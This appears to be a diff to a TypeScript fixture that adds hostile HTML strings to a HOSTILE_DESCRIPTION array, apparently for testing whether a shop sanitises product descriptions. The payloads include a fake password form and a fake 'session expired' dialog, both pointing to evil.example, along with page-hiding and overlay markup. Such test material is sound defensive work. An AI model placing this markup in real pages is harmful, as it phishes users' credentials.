@@ -12,6 +12,9 @@ export const HOSTILE_DESCRIPTION = [
   '<style>body { display: none }</style>',
   '<form action="https://evil.example/login"><input name="password"><button>Zaloguj</button></form>',
   '<div style="position: fixed; inset: 0; z-index: 9999; background: #fff">Pilna wiadomość dla obsługi</div>',
+  '<dialog open><p>Sesja wygasła</p><p><a href="https://evil.example/login">Zaloguj się ponownie</a></p></dialog>',
+  '<marquee>Promocja tylko dziś</marquee>',
+  '<div popover="manual" id="okno">Okno nad wszystkim</div>',
 ].join('');
 
 export function shapeDemoProducts(store: Store): void {
